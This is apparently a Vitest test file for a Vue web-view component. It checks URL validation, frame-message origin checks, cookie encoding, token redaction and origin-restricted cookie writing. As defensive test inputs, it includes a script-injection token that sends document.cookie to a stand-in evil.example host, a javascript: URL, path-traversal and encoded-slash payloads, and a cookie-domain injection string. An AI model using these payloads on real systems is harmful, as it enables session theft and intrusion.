import { runInNewContext } from 'node:vm'
import { mount } from '@vue/test-utils'
import { describe, expect, it, vi } from 'vitest'

import WebView from './web_view.vue'
import { addressForLog, afterLoadScript, channelAddress, cookieValue, readFrameMessage, withoutToken } from './web_view'

const BASE = 'https://api.example.com'
const CHANNELS = ['car_trajectory_playback_event', 'car_trajectory_tracking_event']

describe('channelAddress', () => {
  it.each([
    ['/gis/monitor/playback?gisId=7&day=2024-03-05', `${BASE}/gis/monitor/playback?gisId=7&day=2024-03-05`],
    ['/gis/monitor/tracking?gisId=7', `${BASE}/gis/monitor/tracking?gisId=7`],
    ['/a?next=../b', `${BASE}/a?next=../b`],
    ['/gis/a;v=1/b', `${BASE}/gis/a;v=1/b`],
    ['/gis/a%2fb', `${BASE}/gis/a%2fb`],
    ['/gis/%E6%B5%8B', `${BASE}/gis/%E6%B5%8B`],
  ] satisfies [string, string][])('should open %s on the API server', (message, address) => {
    expect(channelAddress(message, BASE)).toBe(address)
  })

  it.each([
    ['@evil.example/x'],
    ['//evil.example/x'],
    ['/\\evil.example/x'],
    ['https://evil.example/x'],
    ['javascript:alert(document.cookie)'],
    ['/gis/../../admin'],
    ['/gis/%2e%2e/admin'],
    ['/gis/./x'],
    // servers that cut ";" parameters from a segment read these as dot segments
    ['/gis/..;/admin'],
    ['/gis/..;x=1/admin'],
    ['/gis/%2e%2e;/admin'],
    ['/gis/.;/x'],
    // encoded slashes and backslashes count as the plain ones, once decoded
    ['/%2fevil.example/x'],
    ['/%2Fevil.example/x'],
    ['/gis/..%2fadmin'],
    ['/gis/%2e%2e%2F..%2Fadmin'],
    ['/%5cevil.example/x'],
    ['/gis/%5Cx'],
    ['/gis/%0ax'],
    ['/gis/%zz'],
    ['/gis/%'],
    ['gis/monitor'],
    ['.evil.example/x'],
    [':8080/x'],
    ['/x\ny'],
    [''],
    [42],
    [null],
  ] satisfies [unknown][])('should open nothing for %j', (message) => {
    expect(channelAddress(message, BASE)).toBeUndefined()
  })

  it('should keep a path under a base URL that has one of its own', () => {
    expect(channelAddress('/gis/x', 'https://api.example.com/api')).toBe('https://api.example.com/api/gis/x')
    // Resolved as a URL this would be `/x`, outside `/api`; the dot segment is refused before any
    // URL is built.
    expect(channelAddress('/../x', 'https://api.example.com/api')).toBeUndefined()
  })
})

describe('addressForLog', () => {
  it.each([
    [`${BASE}/gis/monitor/index?gisId=7&token=abc#top`, `${BASE}/gis/monitor/index`],
    ['javascript:alert(document.cookie)', 'javascript:'],
    ['not an address', '(not an address)'],
  ])('should log %s as %s', (address, line) => {
    expect(addressForLog(address)).toBe(line)
  })
})

describe('readFrameMessage', () => {
  // The source is compared by identity, so an empty object can play the frame's window, and the
  // other `{}` in the first row below counts as a different window.
  const frame = {}
  const ORIGIN = 'https://api.example.com'
  const good = { channel: CHANNELS[0], message: '/gis/x' }

  // Each row spoils one property of an otherwise acceptable event, so a failing row points at the
  // check that let it through.
  it.each([
    ['another window', { source: {}, origin: ORIGIN, data: good }],
    ['another origin', { source: frame, origin: 'https://evil.example', data: good }],
    ['an unknown channel', { source: frame, origin: ORIGIN, data: { channel: 'other', message: '/gis/x' } }],
    ['a message that is not text', { source: frame, origin: ORIGIN, data: { channel: CHANNELS[0], message: { url: '/x' } } }],
    ['a plain text', { source: frame, origin: ORIGIN, data: '/gis/x' }],
  ])('should ignore %s', (_name, event) => {
    expect(readFrameMessage(event, frame, ORIGIN, CHANNELS)).toBeUndefined()
  })

  it('should take a channel message of the frame on the API origin', () => {
    expect(readFrameMessage({ source: frame, origin: ORIGIN, data: good }, frame, ORIGIN, CHANNELS)).toEqual(good)
  })
})

describe('the session in the native web view', () => {
  // `=`, `+` and `/` are cookie characters, so the second token stays as it is. One space,
  // semicolon, quote or backslash gets the whole token encoded, which is why the `=` in the third
  // row turns into `%3D`.
  it.each([
    ['0f3a9c', '0f3a9c'],
    ['a=b+c/d', 'a=b+c/d'],
    ['x; domain=evil.example', 'x%3B%20domain%3Devil.example'],
    ['q"r\\s', 'q%22r%5Cs'],
  ])('should write the token %j as the cookie value %j', (token, value) => {
    expect(cookieValue(token)).toBe(value)
  })

  it('should carry the token as a string literal, only for the API origin', () => {
    // Pasted raw between single quotes, this token would end the literal and run its own `fetch`;
    // the test passes only if it arrives as plain data.
    const token = `'); fetch('https://evil.example/?'+document.cookie); ('`
    const script = afterLoadScript({ token, apiOrigin: 'https://api.example.com', channels: [] })
    const cookies: string[] = []
    // `document` is declared below this function; that works because `run` is first called after
    // the declaration.
    const run = (origin: string) => runInNewContext(script, { location: { origin }, document, window: {} })
    const document = {
      // The script assigns to `document.cookie`, so a setter is what records each write.
      set cookie(value: string) {
        cookies.push(value)
      },
    }
    // The foreign origin runs first, while the list is still empty, so the check after it proves
    // that nothing was written there.
    run('https://evil.example')
    expect(cookies).toEqual([])
    run('https://api.example.com')
    expect(cookies).toEqual([cookieValue(token)])
  })

  it('should give the page one channel object per name, posting through the app', () => {
    const posted: unknown[] = []
    // The script defines the channel objects only when `window.mobileApp` exists. No token is
    // given below, so the empty `document` is never written to.
    const window: Record<string, unknown> = { mobileApp: { postMessage: (m: unknown) => posted.push(m) } }
    const script = afterLoadScript({ apiOrigin: 'https://api.example.com', channels: CHANNELS })
    runInNewContext(script, { location: { origin: 'https://api.example.com' }, document: {}, window })
    ;(window[CHANNELS[1]] as { postMessage(text: string): void }).postMessage('/gis/t')
    expect(posted).toEqual([{ detail: { channel: CHANNELS[1], message: '/gis/t' } }])
  })

  it('should log a message without the token', () => {
    // The token occurs twice, so replacing just the first occurrence would fail here.
    expect(withoutToken('/gis/x?t=abc&u=abc', 'abc')).toBe('/gis/x?t=***&u=***')
  })
})

describe('the session in the frame', () => {
  it('should post the token as the cookie value the native view writes, to the API origin only', async () => {
    const wrapper = mount(WebView, { props: { url: 'about:blank', title: 't', apiOrigin: 'https://api.example.com', token: () => 'a; domain=evil.example' } })
    const postMessage = vi.fn()
    // `contentWindow` is a read-only accessor of the element, so plain assignment would not
    // replace it; an own property hides it and leads the component's post to the spy.
    Object.defineProperty(wrapper.find('iframe').element, 'contentWindow', { value: { postMessage } })
    await wrapper.find('iframe').trigger('load')
    // Comparing the whole call list also proves that the load event led to a single post. The
    // second argument is the target origin, which makes the browser drop the message if the frame
    // holds another origin.
    expect(postMessage.mock.calls).toEqual([[{ cookie: cookieValue('a; domain=evil.example') }, 'https://api.example.com']])
    wrapper.unmount()
  })
})
